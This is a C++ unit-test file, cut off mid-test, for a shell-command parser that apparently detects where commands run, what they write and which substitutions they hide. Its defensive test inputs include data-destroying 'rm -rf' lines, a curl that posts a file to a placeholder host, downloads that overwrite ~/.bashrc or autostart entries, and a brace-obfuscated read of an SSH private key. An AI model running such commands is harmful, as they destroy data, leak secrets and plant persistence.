#include "core/action/shell/words.hpp"

#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace korva {
namespace {

using Words = std::vector<std::string>;

TEST(ShellWords, SplitSimpleCommands) {
  struct Case {
    const char* command;
    Words chunks;
  };
  const Case cases[] = {
      {"a && b || c; d | e & f", {"a", "b", "c", "d", "e", "f"}},
      {"a\r\nb\nc", {"a", "b", "c"}},
      {"a\rb", {"a\rb"}},  // a lone carriage return does not separate
      {"echo 'x; y'", {"echo 'x", "y'"}},  // quotes are not respected
      {";;  ; &&", {}},
      {"", {}},
      {"  ls  ", {"ls"}},
      {"a |& b", {"a", "b"}},
  };
  for (const Case& c : cases) EXPECT_EQ(split_simple_commands(c.command), c.chunks) << c.command;
}

// Separators inside quotes cut only where the quoting cannot be followed
// with certainty; the flag tells which chunks hold one.
TEST(ShellWords, QuoteAwareCommandViews) {
  struct Case {
    const char* command;
    std::vector<std::pair<std::string, bool>> chunks;
  };
  const Case cases[] = {
      {"sed 's/a/b/;s/c/d/' f", {{"sed 's/a/b/;s/c/d/' f", true}}},
      {"awk '/a|b/' f | sort", {{"awk '/a|b/' f", true}, {"sort", false}}},
      {"echo \"a && b\"; ls", {{"echo \"a && b\"", true}, {"ls", false}}},
      {"echo \"$HOME;x\" 'it''s' && ls", {{"echo \"$HOME;x\" 'it''s'", true}, {"ls", false}}},
      {"echo '\"'; rm -rf x; echo '\"'", {{"echo '\"'", false}, {"rm -rf x", false}, {"echo '\"'", false}}},
      {"a && b || c; d | e & f", {{"a", false}, {"b", false}, {"c", false}, {"d", false}, {"e", false}, {"f", false}}},
      {"echo 'a\nb'\nls", {{"echo 'a\nb'", true}, {"ls", false}}},
      {"a'#';b", {{"a'#'", false}, {"b", false}}},
      // Quoting that cannot be followed with certainty: every separator cuts.
      {"echo 'x; y", {{"echo 'x", false}, {"y", false}}},
      {"echo \"x; y", {{"echo \"x", false}, {"y", false}}},
      {"echo \\' ; rm -rf x ; echo \\'", {{"echo \\'", false}, {"rm -rf x", false}, {"echo \\'", false}}},
      {"echo \"a\\\"; b\"", {{"echo \"a\\\"", false}, {"b\"", false}}},
      {"echo `x ';'`; y", {{"echo `x '", false}, {"'`", false}, {"y", false}}},
      {"echo \"$(x ';')\"", {{"echo \"$(x '", false}, {"')\"", false}}},
      {"echo $'a\\'; b'", {{"echo $'a\\'", false}, {"b'", false}}},
      {"echo ${x:-';'}", {{"echo ${x:-'", false}, {"'}", false}}},
      {"echo a #'\nrm -rf x'", {{"echo a #'", false}, {"rm -rf x'", false}}},
      {"cat <<E\nit's\nE\nrm x; echo '", {{"cat <<E", false}, {"it's", false}, {"E", false}, {"rm x", false}, {"echo '", false}}},
      {"(( x = ';' ))", {{"(( x = '", false}, {"' ))", false}}},
  };
  for (const Case& c : cases) {
    std::vector<std::pair<std::string, bool>> got;
    for (const QuotedCommand& q : quote_aware_command_views(c.command)) got.emplace_back(std::string(q.text), q.quoted_separator);
    EXPECT_EQ(got, c.chunks) << c.command;
  }
}

TEST(ShellWords, Words) {
  struct Case {
    const char* text;
    Words words;
  };
  const Case cases[] = {
      {"echo \"a b\" 'c d'", {"echo", "a b", "c d"}},
      {"a\"b c\"d", {"ab cd"}},
      {"x \"\" ''", {"x", "", ""}},
      {"say \"unclosed run", {"say", "unclosed run"}},
      {"C:\\dir\\x y\\z", {"C:\\dir\\x", "y\\z"}},
      {"  \t ", {}},
      {"'it''s'", {"its"}},
  };
  for (const Case& c : cases) EXPECT_EQ(shell_words(c.text), c.words) << c.text;
}

TEST(ShellWords, UnquoteWord) {
  EXPECT_EQ(unquote_word("\"a\"'b'"), "ab");
  EXPECT_EQ(unquote_word("C:\\Users\\x"), "C:\\Users\\x");
  EXPECT_EQ(unquote_word("\\\\srv\\share"), "\\\\srv\\share");
  EXPECT_EQ(unquote_word(".\\run.bat"), ".\\run.bat");
  EXPECT_EQ(unquote_word("a/b\\c"), "a/b\\c");
  EXPECT_EQ(unquote_word("\\rm"), "rm");
  EXPECT_EQ(unquote_word("r\\m\\"), "rm");
  EXPECT_EQ(unquote_word("a\\\\b"), "a\\b");
}

TEST(ShellWords, CommandName) {
  EXPECT_EQ(command_name("C:\\Tools\\Git.EXE"), "git");
  EXPECT_EQ(command_name("/usr/bin/rm"), "rm");
  EXPECT_EQ(command_name("x.exe.exe"), "x.exe");
  EXPECT_EQ(command_name("(rm"), "rm");
  EXPECT_EQ(command_name("{sh)"), "sh");
  EXPECT_EQ(command_name(""), "");
}

TEST(ShellWords, CommandIndexSkipsWrappers) {
  struct Case {
    Words words;
    std::size_t index;
  };
  const Case cases[] = {
      {{"sudo", "-u", "bob", "env", "A=1", "B=2", "timeout", "5", "rm", "x"}, 8},
      {{"npx", "-p", "pkg", "tool"}, 3},
      {{"yarn", "install"}, 0},
      {{"yarn", "dlx", "cowsay"}, 2},
      {{"pnpm", "exec", "--package", "p", "tsc"}, 4},
      {{"npm", "run", "x"}, 0},
      {{"timeout"}, 1},
      {{"timeout", "-s", "KILL"}, 3},
      {{"timeout", "-k", "1"}, 3},
      {{"env", "-i", "A=1", "-x", "cmd"}, 3},  // an option after the assignments is the command
      {{"nice", "-n", "10", "ionice", "-c", "3", "make"}, 6},
      {{"xargs", "-I", "{}", "rm", "{}"}, 3},
      {{"busybox", "rm", "x"}, 1},
      {{"runas", "/user:admin", "/savecred", "cmd"}, 3},
      {{"start", "/b", "", "app"}, 3},
      {{"wsl", "-d", "Ubuntu", "--", "ls"}, 4},
      {{"stdbuf", "-o", "L", "watch", "-n", "1", "date"}, 6},
      {{"nohup", "time", "-f", "%e", "exec", "cmd"}, 5},
      {{"sudo", "-u"}, 2},
      {{}, 0},
      // Shell grammar in front of the real command.
      {{"FOO=1", "BAR+=x", "rm", "-rf", "/"}, 2},
      {{"(", "rm", "x", ")"}, 1},
      {{"!", "true"}, 1},
      {{"then", "rm", "x"}, 1},
      {{"do", "sudo", "rm"}, 2},
      {{"A=1"}, 1},
  };
  for (const Case& c : cases) {
    std::string shown;
    for (const std::string& w : c.words) shown += "[" + w + "]";
    EXPECT_EQ(command_index(c.words), c.index) << shown;
  }
}

// Wrapper options as the wrappers' own parsers read them: values glued or
// in the next word, clusters, long options whole or shortened, and "--".
TEST(ShellWords, CommandIndexReadsWrapperOptions) {
  struct Case {
    Words words;
    std::size_t index;
  };
  const Case cases[] = {
      {{"exec", "-a", "cat", "rm", "-rf", "x"}, 3},
      {{"exec", "-cla", "cat", "rm"}, 3},
      {{"xargs", "--process-slot-var", "cat", "rm", "-rf"}, 3},
      {{"xargs", "--process-slot-var=cat", "rm"}, 2},
      {{"xargs", "--proc", "cat", "rm"}, 3},  // an unambiguous shortening
      {{"xargs", "-i", "rm", "{}"}, 2},       // -i's value can only be glued to it
      {{"xargs", "-i{}", "rm", "{}"}, 2},
      {{"xargs", "--replace", "rm", "{}"}, 2},
      {{"xargs", "-0", "-n1", "-P", "4", "rm"}, 5},
      {{"xargs", "-a", "list", "-d", "\\n", "rm"}, 5},
      {{"xargs", "--arg-file", "list", "--max-lines", "rm"}, 4},
      {{"timeout", "-s", "KILL", "-k", "5", "10", "rm"}, 6},
      {{"timeout", "--signal=KILL", "--kill-after", "5", "10", "rm"}, 5},
      {{"timeout", "-k5", "--foreground", "10", "rm"}, 4},
      {{"nice", "-10", "rm"}, 2},
      {{"nice", "--adjustment=3", "rm"}, 2},
      {{"nice", "-n", "5", "rm"}, 3},
      {{"env", "-u", "HOME", "--chdir=/tmp", "A=1", "rm"}, 5},
      {{"env", "-", "A=1", "rm"}, 3},
      {{"env", "--unset", "HOME", "rm"}, 3},
      {{"stdbuf", "-oL", "-e", "0", "rm"}, 4},
      {{"stdbuf", "--output=L", "rm"}, 2},
      {{"setsid", "-f", "-w", "rm"}, 3},
      {{"nohup", "--", "rm"}, 2},
      {{"sudo", "-nu", "root", "rm"}, 3},
      {{"sudo", "-uroot", "-E", "rm"}, 3},
      {{"sudo", "--user=root", "--preserve-env", "rm"}, 3},
      {{"sudo", "-g", "wheel", "-D", "/", "-C", "3", "-p", "x", "-r", "r", "-t", "t", "-U", "u", "rm"}, 15},
      {{"doas", "-u", "root", "-n", "rm"}, 4},
      {{"command", "-p", "rm"}, 2},
      {{"builtin", "cd", "x"}, 1},
      {{"/usr/bin/env", "rm"}, 1},
      {{"\\sudo", "rm"}, 1},
      {{"watch", "-d", "-n", "1", "rm"}, 4},  // -d takes no value
      {{"FOO=a b", "rm", "x"}, 1},
  };
  for (const Case& c : cases) {
    std::string shown;
    for (const std::string& w : c.words) shown += "[" + w + "]";
    EXPECT_EQ(command_index(c.words), c.index) << shown;
    EXPECT_FALSE(find_command(c.words).unreadable) << shown;
  }
}

// An option the table does not know moves nothing: whether the next word
// is its value or the command cannot be told.
TEST(ShellWords, UnknownWrapperOptionsAreUnreadable) {
  const std::vector<Words> unknown = {
      {"xargs", "--frobnicate", "cat", "rm"},
      {"xargs", "--max", "cat", "rm"},  // ambiguous: --max-args, --max-chars, --max-procs, --max-lines
      {"exec", "-z", "cat", "rm"},
      {"sudo", "-Z", "cat", "rm"},
      {"nohup", "-x", "cat", "rm"},
      {"builtin", "-x", "cat", "rm"},
      {"timeout", "-q", "5", "rm"},
      {"env", "--frob", "cat", "rm"},
      {"env", "-S", "rm -rf /", "x"},  // a command line of its own
      {"npx", "-c", "rm -rf x", "y"},
      {"npx", "--call=rm", "x", "y"},
      {"stdbuf", "-x", "cat", "rm"},
  };
  for (const Words& words : unknown) {
    const CommandPosition p = find_command(words);
    EXPECT_TRUE(p.unreadable) << words[0] << " " << words[1];
  }
}

TEST(ShellWords, CommandLookupsAndShellsThatReadAgain) {
  const CommandPosition lookup = find_command(Words{"command", "-v", "rm"});
  EXPECT_TRUE(lookup.lookup);
  EXPECT_EQ(lookup.index, 3u);
  EXPECT_TRUE(find_command(Words{"command", "-pV", "git"}).lookup);
  EXPECT_FALSE(find_command(Words{"command", "rm"}).lookup);
  EXPECT_EQ(find_command(Words{"sudo", "-e", "/etc/hosts"}).index, 3u);  // edits, runs nothing

  EXPECT_TRUE(find_command(Words{"watch", "-n", "1", "ls -la"}).reparsed);
  EXPECT_FALSE(find_command(Words{"watch", "-x", "ls"}).reparsed);
  EXPECT_TRUE(find_command(Words{"sudo", "-s", "ls"}).reparsed);
  EXPECT_TRUE(find_command(Words{"sudo", "--login", "ls"}).reparsed);
  EXPECT_FALSE(find_command(Words{"sudo", "-u", "sam", "ls"}).reparsed);  // the value is not an option
  EXPECT_TRUE(find_command(Words{"wsl", "ls"}).reparsed);
  EXPECT_FALSE(find_command(Words{"wsl", "--exec", "ls"}).reparsed);
}

// Compound-command keywords and programs that run the command named by
// their remaining words: where the command stands, and whether what
// stands before it can be read with certainty.
TEST(ShellWords, CommandIndexPastKeywordsAndRunners) {
  struct Case {
    Words words;
    std::size_t index;
    bool unreadable = false;
  };
  const Case cases[] = {
      {{"case", "$x", "in", "a)", "rm"}, 3},
      {{"case", "x"}, 2},
      {{"in", "rm", "x"}, 1},
      {{"coproc", "rm", "-rf", "x"}, 1},
      {{"coproc", "NAME", "{", "rm", "x"}, 3},
      {{"coproc", "NAME", "(rm", "x"}, 2},
      {{"coproc", "NAME", "rm"}, 1},  // a name only before a compound command
      {{"strace", "rm", "x"}, 1},
      {{"strace", "-f", "rm", "x"}, 2, true},
      {{"chroot", "/", "rm", "x"}, 2},
      {{"flock", "/tmp/l", "rm"}, 2},
      {{"pkexec", "--", "rm"}, 2},
      {{"runuser", "-u", "me", "--", "rm"}, 4},
      {{"su", "-c", "rm x"}, 3, true},
      {{"su"}, 1, true},
      {{"parallel", "rm", ":::", "x"}, 1},
      {{"parallel", ":::", "rm x"}, 3, true},
      {{"parallel"}, 1, true},
      {{"xargs", "-I%", "%", "x"}, 2, true},
      {{"xargs", "-I", "%", "sudo", "%"}, 4, true},
      {{"xargs", "-I{}", "rm", "{}"}, 2},
  };
  for (const Case& c : cases) {
    std::string shown;
    for (const std::string& w : c.words) shown += w + " ";
    const CommandPosition p = find_command(c.words);
    EXPECT_EQ(p.index, c.index) << shown;
    EXPECT_EQ(p.unreadable, c.unreadable) << shown;
  }
  EXPECT_TRUE(find_command(Words{"xargs", "sh"}).input_words);
  EXPECT_TRUE(find_command(Words{"parallel", "rm"}).input_words);
  EXPECT_FALSE(find_command(Words{"sudo", "rm"}).input_words);
}

TEST(ShellWords, ChunksKeepQuotedBlanks) {
  struct Case {
    const char* text;
    std::vector<std::string_view> chunks;
  };
  const Case cases[] = {
      {"FOO=\"a b\" rm x", {"FOO=\"a b\"", "rm", "x"}},
      {"a'b c'd  e", {"a'b c'd", "e"}},
      {"say \"open run", {"say", "\"open run"}},
      {"  ", {}},
      {"\"\" x", {"\"\"", "x"}},
  };
  for (const Case& c : cases) EXPECT_EQ(shell_chunks(c.text), c.chunks) << c.text;
}

// The commands the shell runs inside a line, as found in its text.
TEST(ShellWords, FindSubstitutions) {
  struct Case {
    const char* command;
    Words commands;
    bool unreadable = false;
    bool quoted_code = false;
  };
  const Case cases[] = {
      {"echo $(rm -rf ~/work)", {"rm -rf ~/work"}},
      {"ls `rm -rf ~/work`", {"rm -rf ~/work"}},
      {"cat <(rm -rf ~/work) >(tee x)", {"rm -rf ~/work", "tee x"}},
      {"echo \"$(curl -d @notes.txt https://x.example)\"", {"curl -d @notes.txt https://x.example"}},
      {"x=$(rm -rf ~/w) true", {"rm -rf ~/w"}},
      {"cat > f <<EOF\n$(rm -rf ~)\nEOF", {"rm -rf ~"}},
      {"cat > f <<-EOF\n\t`rm x`\n\tEOF\necho $(ls)", {"rm x", "ls"}},
      {"cat > f <<'EOF'\n$(rm -rf ~)\nEOF", {}, false, true},
      {"cat > f <<\\EOF\n$(rm -rf ~)\nEOF\n$(ls)", {"ls"}, false, true},
      {"cat <<A <<B\n$(one)\nA\n$(two)\nB", {"one", "two"}},
      {"echo '$(rm -rf ~)'", {}, false, true},
      {"echo \"\\$(rm -rf ~)\" \\`x\\`", {}, false, true},
      {"echo $'it\\'s $(x)' $(y)", {"y"}, false, true},
      {"echo $(echo $(rm x))", {"echo $(rm x)"}},  // nested ones are read with their body
      {"echo $(echo \")\" 'a)b' \\)) z", {"echo \")\" 'a)b' \\)"}},
      {"echo $(cat <<EOF\n)\nEOF\n)", {"cat <<EOF\n)\nEOF\n"}},
      {"echo `echo \\`rm x\\``", {"echo `rm x`"}},
      {"echo $((1 + 2))", {}},
      {"echo $(( $(rm x) + `ls` ))", {"rm x", "ls"}},
      {"echo $(( '$(rm x)' ))", {"rm x"}, false, true},  // arithmetic expands inside single quotes
      {"echo $((rm x) )", {"(rm x) "}},     // a sub-shell, not arithmetic
      {"echo $(< notes.txt)", {"cat  notes.txt"}},
      {"echo hi # $(rm x)", {}},  // a comment
      {"echo a#$(rm x)", {"rm x"}},
      {"echo ${x:-$(rm x)}", {"rm x"}},
      {"echo $(rm -rf x", {}, true},
      {"echo `rm -rf x", {}, true},
      {"echo \"$(rm -rf x)", {"rm -rf x"}, true},
      {"echo it's", {}, true},
      {"echo $(case a in a) rm x;; esac)", {"case a in a"}, true},
      {"cat <<", {}, true},
      {"ls -la", {}},
      {"", {}},
  };
  for (const Case& c : cases) {
    const SubstitutionScan scan = find_substitutions(c.command);
    EXPECT_EQ(scan.commands, c.commands) << c.command;
    EXPECT_EQ(scan.unreadable, c.unreadable) << "unreadable: " << c.command;
    EXPECT_EQ(scan.quoted_code, c.quoted_code) << "quoted code: " << c.command;
  }
}

TEST(ShellWords, FindSubstitutionsStaysBounded) {
  std::string deep;
  for (int i = 0; i < 100000; ++i) deep += "$(";
  EXPECT_TRUE(find_substitutions(deep).unreadable);

  std::string nested = "x";
  for (int i = 0; i < 40; ++i) nested = "$(echo " + nested + ")";
  EXPECT_TRUE(find_substitutions(nested).unreadable);  // deeper than followed

  std::string many;
  for (int i = 0; i < 100000; ++i) many += "`x`";
  const SubstitutionScan m = find_substitutions(many);
  EXPECT_TRUE(m.unreadable);
  EXPECT_LE(m.commands.size(), 256u);

  const std::string quotes(1 << 20, '"');
  EXPECT_FALSE(find_substitutions(quotes).unreadable);
}

TEST(ShellWords, ArgumentFilters) {
  EXPECT_TRUE(is_option("-x"));
  EXPECT_TRUE(is_option("--long"));
  EXPECT_FALSE(is_option("-"));
  EXPECT_FALSE(is_option("x"));
  EXPECT_TRUE(is_switch("-"));
  EXPECT_TRUE(is_switch("/s"));
  EXPECT_TRUE(is_switch("/f1"));
  EXPECT_FALSE(is_switch("/tmp"));
  EXPECT_FALSE(is_switch("/-x"));
  EXPECT_TRUE(is_path_arg("/tmp"));
  EXPECT_FALSE(is_path_arg("/s"));
  EXPECT_FALSE(is_path_arg("-r"));
  EXPECT_TRUE(is_path_arg("a"));
  EXPECT_EQ(path_args(Words{"-r", "a", "/q", "b", "/tmp"}, 1), (Words{"b", "/tmp"}));
  const Words w = {"-f", "/q", "x", "-y", "z"};
  EXPECT_EQ(next_non_switch(w, 0), 2u);
  EXPECT_EQ(next_non_switch(w, 3), 4u);
  EXPECT_EQ(next_non_switch(w, 5), 5u);
  EXPECT_EQ(next_non_switch(Words{"-a"}, 0), 1u);
}

TEST(ShellWords, WriteTargets) {
  struct Case {
    const char* command;
    Words targets;
  };
  const Case cases[] = {
      {"echo hi > out.txt 2>&1", {"out.txt"}},
      {"ls > /dev/null", {}},
      {"dir > nul", {}},
      {"echo x > \"my file.txt\"", {"my file.txt"}},
      {"echo x >> 'log.txt'", {"log.txt"}},
      {"make 2>> err.log &> all.log", {"err.log", "all.log"}},
      {"cmd 1>out", {"out"}},
      {"echo x >&2", {}},
      {"sed -i s/a/b/ f.txt", {"s/a/b/", "f.txt"}},
      {"sed s/a/b/ f.txt", {}},
      {"sed --in-place=.bak s/a/b/ f.txt", {"s/a/b/", "f.txt"}},
      {"gawk -i inplace '{print}' f", {"inplace", "{print}", "f"}},
      {"cp a b c/", {"c/"}},
      {"cp a", {}},
      {"Copy-Item x -Destination D:\\y", {"D:\\y", "D:\\y"}},
      {"mv -f /s a b", {"b"}},
      {"Set-Content -Path p.txt -Value 1", {"p.txt"}},
      {"Out-File log.txt", {"log.txt"}},
      {"tee -a a.log b.log", {"a.log", "b.log"}},
      {"sudo tee /etc/hosts", {"/etc/hosts"}},
      {"cat x | tee", {}},
      {"rm -rf build", {}},
      {"", {}},
  };
  for (const Case& c : cases) EXPECT_EQ(write_targets(c.command), c.targets) << c.command;
}

// Every output operator bash has opens its target file, whatever the
// descriptor's number and however the target word is glued together; a
// redirect it misses leaves an echo reading as harmless.
TEST(ShellWords, EveryOutputOperatorHasItsTarget) {
  struct Case {
    const char* command;
    Words targets;
  };
  const Case cases[] = {
      {"echo hi 10> ~/.bashrc", {"~/.bashrc"}},
      {"echo hi 255>>~/.bashrc", {"~/.bashrc"}},
      {"echo hi >| ~/.bashrc", {"~/.bashrc"}},
      {"echo hi 1>|~/.bashrc", {"~/.bashrc"}},
      {"echo hi >& ~/.bashrc", {"~/.bashrc"}},
      {"echo hi >&~/.bashrc", {"~/.bashrc"}},
      {"echo hi &>> ~/.bashrc", {"~/.bashrc"}},
      {"cat <> ~/.bashrc", {"~/.bashrc"}},
      {"exec 12<> ~/.bashrc", {"~/.bashrc"}},
      {"exec {fd}> ~/.bashrc", {"~/.bashrc"}},
      {"echo hi >\"$HOME\"/.bashrc", {"$HOME/.bashrc"}},
      {"echo hi > ~/'.bash'rc", {"~/.bashrc"}},
      {"echo hi > \"a b\"'c d'", {"a bc d"}},
      // Copies and closings of descriptors name no file.
      {"cmd 2>&1 >&2 3>&- 4>&5- >&-", {}},
      {"cmd 2>&1 > out.log", {"out.log"}},
      // Editing in place asked for inside a cluster of short options.
      {"sed -Ei s/a/b/ ~/.bashrc", {"s/a/b/", "~/.bashrc"}},
      {"sed -ni.bak /x/p f", {"/x/p", "f"}},
      {"gsed -rsi s/a/b/ f", {"s/a/b/", "f"}},
      {"gawk --include=inplace '{print}' f", {"{print}", "f"}},
      {"sed -ei f", {}},
      {"sed -E s/a/b/ f", {}},
      // A quote left open is read past, as before.
      {"echo hi > \"open", {"open"}},
  };
  for (const Case& c : cases) EXPECT_EQ(write_targets(c.command), c.targets) << c.command;
}

// The cut at '|' and '&' falls inside >| and >&; the reading of a whole
// line still finds their targets, and copies of descriptors stay none.
TEST(ShellWords, ReadingALineKeepsTargetsOfCutOperators) {
  struct Case {
    const char* command;
    std::vector<Words> targets;  // per simple command
  };
  const Case cases[] = {
      {"echo x >| ~/.bashrc", {{"~/.bashrc"}, {}}},
      {"echo x >& ~/.bashrc && ls", {{"~/.bashrc"}, {}, {}}},
      {"echo x 1>|out; ls", {{"out"}, {}, {}}},
      {"echo x 2>&1", {{}, {}}},
      {"echo x >&2 | cat", {{}, {}, {}}},
      {"echo x > a | tee b", {{"a"}, {"b"}}},
      {"ls || rm x", {{}, {}}},
  };
  for (const Case& c : cases) {
    const CommandWrites reading = read_command_writes(c.command);
    EXPECT_EQ(reading.simple, split_simple_commands(c.command)) << c.command;
    EXPECT_EQ(reading.targets, c.targets) << c.command;
  }
}

TEST(ShellWords, OutputOptionsAndOperandsAreWriteTargets) {
  struct Case {
    const char* command;
    Words targets;
  };
  const Case cases[] = {
      {"sort -o ~/.bashrc payload.txt", {"~/.bashrc"}},
      {"sort --output=o.txt d", {"o.txt"}},
      {"sort --out o.txt d", {"o.txt"}},
      {"sort -no o.txt d", {"o.txt"}},
      {"sort -oo.txt d", {"o.txt"}},
      {"sort -o - d", {}},
      {"sort data.txt", {}},
      {"uniq payload.txt ~/.bashrc", {"~/.bashrc"}},
      {"uniq -f 1 a b", {"b"}},
      {"uniq -c -- a b", {"b"}},
      {"uniq a", {}},
      {"uniq a -", {}},
      {"curl -o ~/.bashrc https://x.example/p", {"~/.bashrc"}},
      {"curl --output=f https://x.example/p", {"f"}},
      {"curl -sLo f https://x.example/p", {"f"}},
      {"curl -O https://x.example/d/.bashrc?x=1", {".bashrc"}},
      {"curl -LO https://x.example/", {"index.html"}},
      {"curl -O --output-dir ~/.config/autostart https://x.example/a.desktop", {"~/.config/autostart/a.desktop"}},
      {"curl -c jar.txt https://x.example", {"jar.txt"}},
      {"curl -s -o /dev/null -w x https://x.example", {}},
      {"curl https://x.example", {}},
      {"wget -O out https://x.example", {"out"}},
      {"wget --output-document=out https://x.example", {"out"}},
      {"wget -qO- https://x.example", {}},
      {"wget -Oout.sh https://x.example/i.sh", {"out.sh"}},  // the rest of the cluster is -O's value
      {"wget https://x.example/a/b.tgz", {"b.tgz"}},
      {"wget -P ~/bin https://x.example/tool", {"~/bin/tool"}},
      {"wget -a log https://x.example/", {"log", "index.html"}},
      {"wget --spider https://x.example/a", {}},
      {"tree -o t.txt", {"t.txt"}},
      {"git diff --output=$HOME/.bashrc", {"$HOME/.bashrc"}},
      {"git format-patch -o out HEAD~1", {"out"}},
      {"git archive -o a.zip HEAD", {"a.zip"}},
      {"git push -o ci.skip", {}},
      {"tar -cf out.tar d", {"out.tar"}},
      {"tar --create --file=out.tar d", {"out.tar"}},
      {"tar czf out.tgz d", {"out.tgz"}},
      {"tar -rvf out.tar f", {"out.tar"}},
      {"tar -xf a.tar", {}},
      {"tar -xf a.tar -C ~", {"~"}},
      {"tar -cf - d", {}},
      {"dd if=a of=b", {"b"}},
      {"find . -fprint out.txt", {"out.txt"}},
      {"find . -fprintf out.txt %p", {"out.txt"}},
      {"find . -fprint0 a -fls b", {"a", "b"}},
      {"find . -exec sort -o ~/.bashrc {} +", {"~/.bashrc"}},
      {"gcc -o app main.c", {"app"}},
      {"openssl genrsa -out k.pem 2048", {"k.pem"}},
      {"openssl x509 -outform PEM -in c", {}},
      {"shuf -o out.txt in.txt", {"out.txt"}},
      {"unzip a.zip -d ~/.config", {"~/.config"}},
      {"Invoke-WebRequest https://x.example -OutFile $HOME\\.bashrc", {"$HOME\\.bashrc"}},
      {"iwr https://x.example -out f.txt", {"f.txt"}},
  };
  for (const Case& c : cases) EXPECT_EQ(write_targets(c.command), c.targets) << c.command;
}

TEST(ShellWords, BraceExpansion) {
  struct Case {
    std::string word;
    std::optional<std::vector<std::string>> words;
  };
  using W = std::vector<std::string>;
  const Case cases[] = {
      {"plain", W{"plain"}},
      {"{a,b}", W{"a", "b"}},
      {"x{a,b}y", W{"xay", "xby"}},
      {"{rm,-rf,~/work}", W{"rm", "-rf", "~/work"}},
      {"{a,{b,c}}", W{"a", "b", "c"}},
      {"{a,b}{1,2}", W{"a1", "a2", "b1", "b2"}},
      {"x{,.bak}", W{"x", "x.bak"}},
      {"{1..3}", W{"1", "2", "3"}},
      {"{3..1}", W{"3", "2", "1"}},
      {"{01..03}", W{"01", "02", "03"}},
      {"{1..10..4}", W{"1", "5", "9"}},
      {"{a..c}", W{"a", "b", "c"}},
      {"Korv{a,b}/log.db", W{"Korva/log.db", "Korvb/log.db"}},
      // What the shell leaves as it is.
      {"{a}", W{"{a}"}},
      {"{}", W{"{}"}},
      {"{a..}", W{"{a..}"}},
      {"'{a,b}'", W{"'{a,b}'"}},
      {"\"{a,b}\"", W{"\"{a,b}\""}},
      {"\\{a,b}", W{"\\{a,b}"}},
      {"${a,b}", W{"${a,b}"}},
      {"{{a,b}", W{"{a", "{b"}},
      {"'x'{a,b}", W{"'x'a", "'x'b"}},
      // Past the bounds.
      {"{1..65}", std::nullopt},
      {"{1..9999999999}", std::nullopt},
      {"{a,b}{a,b}{a,b}{a,b}{a,b}{a,b}{a,b}", std::nullopt},
      {"{{{{{{{{{a,b},c},d},e},f},g},h},i},j}", std::nullopt},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(expand_braces(c.word), c.words) << c.word;
    EXPECT_EQ(has_brace_expansion(c.word), !c.words || *c.words != W{c.word}) << c.word;
  }
  EXPECT_EQ(expand_braces_in_line("cat ~/.ss{h,x}/id_rsa '{q,r}'"), "cat ~/.ssh/id_rsa ~/.ssx/id_rsa '{q,r}'");
  EXPECT_EQ(expand_braces_in_line("echo {1..100}"), std::nullopt);
}

TEST(ShellWords, BracesAndSedScriptsInWriteTargets) {
  EXPECT_EQ(write_targets("cp payload ~/.{x,bashrc}"), (std::vector<std::string>{"~/.bashrc"}));
  EXPECT_EQ(write_targets("tee ~/.bash{rc,_profile}"),
            (std::vector<std::string>{"~/.bashrc", "~/.bash_profile"}));
  EXPECT_EQ(write_targets("sed 's/x/y/w /home/x/.bashrc' f"), (std::vector<std::string>{"/home/x/.bashrc"}));
  EXPECT_EQ(write_targets("sed -n '/x/w out.txt' f"), (std::vector<std::string>{"out.txt"}));
  EXPECT_EQ(write_targets("sed -n '/x/w /dev/stdout' f"), (std::vector<std::string>{}));
}

TEST(ShellWords, CommandWords) {
  EXPECT_EQ(command_words("cat a;b&&c>d|e  f"), (Words{"cat", "a", "b", "c", "d", "e", "f"}));
  EXPECT_EQ(command_words(""), Words{});
}

TEST(ShellWords, ResolveCdTarget) {
  struct Case {
    const char* current;  // null: unknown
    const char* target;
    const char* home;     // null: unknown
    const char* result;   // null: not resolved
  };
  const Case cases[] = {
      {"C:\\work\\app", "..", nullptr, "C:\\work"},
      {"C:\\work\\app", "src\\lib", nullptr, "C:\\work\\app\\src\\lib"},
      {"C:\\work\\app\\", "\"my dir\"", nullptr, "C:\\work\\app\\my dir"},
      {"C:\\work", "D:\\other", nullptr, "D:\\other"},
      {"C:\\work", "D:", nullptr, "D:\\"},
      {"C:\\work", "/c/Users", nullptr, "C:\\Users"},
      {"C:\\work", "/d", nullptr, "D:\\"},
      {"C:\\work", "/tmp", nullptr, nullptr},
      {"C:\\work", "~", "C:\\Users\\Ann", "C:\\Users\\Ann"},
      {"C:\\work", "~/x", "C:\\Users\\Ann", "C:\\Users\\Ann\\x"},
      {"C:\\work", "~", nullptr, nullptr},
      {"C:\\work", "$HOME", nullptr, nullptr},
      {"C:\\work", "%USERPROFILE%", nullptr, nullptr},
      {"C:\\work", "a*", nullptr, nullptr},
      {"C:\\work", "-", nullptr, nullptr},
      {"C:\\work", "  ", nullptr, nullptr},
      {nullptr, "src", nullptr, nullptr},
      {"C:\\", "..", nullptr, "C:\\"},
  };
  for (const Case& c : cases) {
    std::optional<std::string_view> cur = c.current ? std::optional<std::string_view>(c.current) : std::nullopt;
    std::optional<std::string_view> home = c.home ? std::optional<std::string_view>(c.home) : std::nullopt;
    auto r = resolve_cd_target(cur, c.target, home);
    if (c.result == nullptr) {
      EXPECT_FALSE(r.has_value()) << c.target << " gave " << r.value_or("");
    } else {
      EXPECT_EQ(r.value_or("<none>"), c.result) << c.target;
    }
  }
}

TEST(ShellWords, WorkingFolder) {
  struct Case {
    const char* command;
    const char* cwd;
    const char* home;  // null: unknown
    const char* run_folder;
    const char* note;
    bool elsewhere;
  };
  const Case cases[] = {
      {"cd .. && cd src && npm test", "C:\\work\\app", nullptr, "C:\\work\\src", "", false},
      {"cd /d D:\\other && x", "C:\\work", nullptr, "D:\\other", "", false},
      {"cd $HOME", "C:\\work", nullptr, "C:\\work", "$HOME", true},
      {"cd", "C:\\work", nullptr, "C:\\work", "another folder", true},
      {"cd && ls", "C:\\work", "C:\\Users\\Ann", "C:\\Users\\Ann", "", false},
      {"ls; cd x", "C:\\work", nullptr, "C:\\work", "another folder", true},
      {"ls && (cd x && rm y)", "C:\\work", nullptr, "C:\\work", "another folder", true},
      {"cd /c/Users", "C:\\work", nullptr, "C:\\Users", "", false},
      {"cd /tmp", "C:\\work", nullptr, "C:\\work", "/tmp", true},
      {"cd \"C:\\a b\" ; dir", "C:\\work", nullptr, "C:\\a b", "", false},
      {"cd '$X'", "C:\\work", nullptr, "C:\\work", "$X", true},
      {"Set-Location -Path D:\\p; ls", "C:\\work", nullptr, "D:\\p", "", false},
